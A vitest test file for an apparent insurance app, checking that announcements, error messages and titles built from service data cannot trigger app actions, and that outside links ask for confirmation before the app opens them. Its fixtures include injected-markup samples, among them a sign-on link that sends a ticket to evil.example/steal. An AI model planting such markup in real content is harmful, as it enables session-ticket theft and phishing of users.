// Markup from the service (announcements, error messages, a screen's title
// made of service fields) stays inert in the running app: nothing in it runs
// an action of the app, and a plain https or "tel:" link leaves only through
// the leaving-the-app question.

import { describe, expect, it, vi } from "vitest";
import { MODAL_ANIMATION_MS } from "../../src/platform/modal";
import { boxes, messageOf, press, settle, startApp } from "../helpers/app";

type Dialogs = typeof import("../../src/shell/dialogs");
type Screens = typeof import("../../src/platform/screens");
type Loaders = typeof import("../../src/member/loaders");
type Templates = typeof import("../../src/templates");

/** The announcement that took one tap to send a valid ticket to another site. */
const STEALING_LINK =
  '<a data-action="openExternal" data-href="https://evil.example/steal" data-sign-on="true">請點此更新資料</a>';

/**
 * Each pair gives it.each a label for the test title and the markup under test. The rows use both
 * ways to reach an action, a data-action attribute and a "#" link to a page, so a change that
 * handles only one of them still fails some rows.
 */
const HOSTILE: ReadonlyArray<[string, string]> = [
  ["a sign-on link to another site", STEALING_LINK],
  ["a logout", '<a href="#" data-action="logOut">登出</a>'],
  [
    "a download",
    '<a data-action="downloadExternalFile" data-href="https://evil.example/x.pdf" data-name="x.pdf">下載</a>',
  ],
  ["a question", '<span data-action="notivoConfirm" data-subject="前往" data-href="https://evil.example/">前往</span>'],
  ["a screen change", '<a href="#PolicyPage">保戶專區</a>'],
  ["the side panel's close", '<button data-action="closePanel">關閉</button>'],
];

/**
 * Fake timers must be in place before startApp, so that the timers set during start-up run on the
 * fake clock. settle() lets the scripted replies arrive; the clock then passes the 1000 ms before
 * the login screen and the opening of an announcement box.
 */
async function app(announcement?: string) {
  vi.useFakeTimers();
  const started = await startApp({
    script: (fake) => {
      // Called without a text, app() scripts no announcement, and the later tests count on that:
      // their first box is the one they open themselves.
      if (announcement !== undefined)
        fake.reply("CheckAnn.action", { success: true, annShow: true, annText: announcement });
      // The sign-on gets a successful reply, so a tap that did start one would run on with a
      // ticket instead of stopping at a failed request.
      fake.reply("signOn.action", { success: true, result: [{ uuid: "ticket-1", routeType: "C" }] });
      fake.reply("loginLog.action", { success: true });
    },
  });
  await settle();
  vi.advanceTimersByTime(1000 + MODAL_ANIMATION_MS);
  return {
    ...started,
    dialogs: await started.mod<Dialogs>("shell/dialogs"),
    screens: await started.mod<Screens>("platform/screens"),
  };
}

/** Tap every element of a box's message, then let whatever it started run. */
async function tapAll(root: Element): Promise<void> {
  // querySelectorAll returns a fixed list, so an element that an earlier click removed from the
  // page is still clicked. The root itself is not in the list.
  for (const element of root.querySelectorAll<HTMLElement>("*")) element.click();
  await settle(10);
  vi.advanceTimersByTime(MODAL_ANIMATION_MS);
}

describe("service markup in the running app is inert", () => {
  it("the announcement with a sign-on link to another site does nothing when tapped", async () => {
    const { fake } = await app(STEALING_LINK);
    const [box] = boxes();
    expect(messageOf(box!)).toBe("請點此更新資料");
    await tapAll(box!.querySelector(".notivo-message")!);
    expect(fake.requestsOf("signOn.action")).toEqual([]);
    expect(fake.opened).toEqual([]);
    // One box means the tap neither closed the announcement nor opened a question over it.
    expect(boxes()).toHaveLength(1);
  });

  it.each(HOSTILE)("%s in an announcement does nothing", async (_what, markup) => {
    const { fake, screens } = await app(`公告：${markup}`);
    // The panel has to be open before the taps, or the closePanel row would have nothing to close
    // and would pass for no reason.
    screens.openPanel("mypanel");
    await tapAll(boxes()[0]!.querySelector(".notivo-message")!);
    // These are the requests of start-up itself. Comparing the whole list catches a further
    // request of any name, not just a sign-on.
    expect(fake.requestsOf().map((r) => r.action)).toEqual(["CheckAnn.action", "banner.action", "APPVersion.action"]);
    expect([fake.opened, fake.callsOf("transfer"), fake.nativeDialogs]).toEqual([[], [], []]);
    expect(boxes()).toHaveLength(1);
    expect(screens.activePageId()).toBe("home");
    expect(screens.isPanelOpen("mypanel")).toBe(true);
  });

  it.each(HOSTILE)("%s in a list's error message does nothing", async (_what, markup) => {
    const { fake, screens, mod } = await app();
    document.getElementById("home")!.insertAdjacentHTML("beforeend", '<ul id="L"></ul>');
    fake.reply("Policylist.action", { success: false, errorMessage: `查詢失敗 ${markup}` });
    const loaders = await mod<Loaders>("member/loaders");
    const templates = await mod<Templates>("templates");
    loaders.loadDataToListView(1, "L", "Policylist.action?a=1", templates.PolicylistTransformContent);
    // The failed reply opens the box after some promise turns, so settle() comes before the clock
    // is moved through its opening.
    await settle();
    vi.advanceTimersByTime(MODAL_ANIMATION_MS);
    await tapAll(boxes()[0]!.querySelector(".notivo-message")!);
    expect(fake.requestsOf("signOn.action")).toEqual([]);
    expect([fake.opened, fake.callsOf("transfer")]).toEqual([[], []]);
    expect(boxes()).toHaveLength(1);
    expect(screens.activePageId()).toBe("home");
  });

  it.each(HOSTILE)("%s in a screen's title made of service fields does nothing", async (_what, markup) => {
    const { fake, screens, mod } = await app();
    document.getElementById("home")!.insertAdjacentHTML("beforeend", '<div id="L"></div><div id="L-loadmore"></div>');
    fake.reply("ContractChangeL2.action", { success: true, result: [{ PolicyNo: "P1" }] });
    const loaders = await mod<Loaders>("member/loaders");
    const templates = await mod<Templates>("templates");
    // Handed to the loader as its last argument; neither loading the list nor tapping the title
    // may call it.
    const apply = vi.fn();
    loaders.loadDataToContractChangeL2(
      1,
      "L",
      "ContractChangeL2.action?a=1",
      templates.ContractChangeL2Content,
      `<b>1130101</b> ${markup}`,
      "?x=1",
      apply,
    );
    await settle();
    const title = document.getElementById("ContractChangeL2Title")!;
    // The <b> must still be an element, which shows that the title is rendered as markup. The taps
    // below therefore test filtered markup and not escaped text.
    expect(title.querySelector("b")?.textContent).toBe("1130101");
    await tapAll(title);
    expect(fake.requestsOf("signOn.action")).toEqual([]);
    expect([fake.opened, fake.callsOf("transfer"), boxes()]).toEqual([[], [], []]);
    expect(apply).not.toHaveBeenCalled();
    expect(screens.activePageId()).toBe("home");
  });

  // Each pair holds the link's markup and the address expected in fake.opened. "as const" keeps
  // them two-element tuples, so spreading one into a row gives exactly the four strings that
  // it.each is typed for.
  const web = [
    '<a href="https://news.quendal.example/a?id=7">公告</a>',
    "https://news.quendal.example/a?id=7",
  ] as const;
  const phone = ['<a href="tel:0800000000">專線</a>', "tel:0800000000"] as const;
  it.each<[string, string, string, string]>([
    [...web, "您即將前往news.quendal.example(另開視窗)", "確認"],
    [...web, "您即將前往news.quendal.example(另開視窗)", "取消"],
    [...phone, "您即將開啟外部應用程式以撥打電話", "確認"],
    [...phone, "您即將開啟外部應用程式以撥打電話", "取消"],
  ])("the link %s of service text asks before leaving for %s: %s; %s", async (link, address, subject, answer) => {
    const { fake, dialogs } = await app();
    dialogs.notivo.alert(`詳見${link}`);
    vi.advanceTimersByTime(MODAL_ANIMATION_MS);
    boxes()[0]!.querySelector<HTMLElement>(".notivo-message a")!.click();
    await settle();
    vi.advanceTimersByTime(MODAL_ANIMATION_MS);
    // The alert stays open under the question, so the question is the second box.
    const question = boxes()[1]!;
    expect(messageOf(question)).toBe(subject);
    press(question, answer);
    // For the phone link, 確認 gives ["tel:0800000000"] and 取消 gives an empty list.
    expect(fake.opened).toEqual(answer === "確認" ? [address] : []);
    expect(fake.requestsOf("signOn.action")).toEqual([]);
  });
});
